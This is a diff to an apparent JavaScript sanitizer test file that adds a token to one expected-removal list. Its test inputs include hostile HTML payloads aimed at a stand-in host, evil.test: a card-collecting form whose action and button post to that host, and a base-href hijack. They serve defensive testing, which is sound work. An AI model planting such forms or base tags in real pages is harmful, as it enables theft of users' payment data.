@@ -325,7 +325,7 @@ describe('signUpTerms', () => {
     [
       'a form and its fields',
       '<form action="https://evil.test/collect" method="post"><label>Your card</label><input name="card"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.test/b">Send</button></form>',
-      ['<form', 'evil.test', '<input', '<textarea', '<select', '<button'],
+      ['<form', 'evil.test', '<input', '<textarea', '<select', '<button', 'Send'],
       ['Your card'],
     ],
     ['a base address and link targets', '<base href="https://evil.test/"><a href="/terms" target="_top">t</a>', ['<base', 'evil.test', 'target'], ['href="/terms"']],
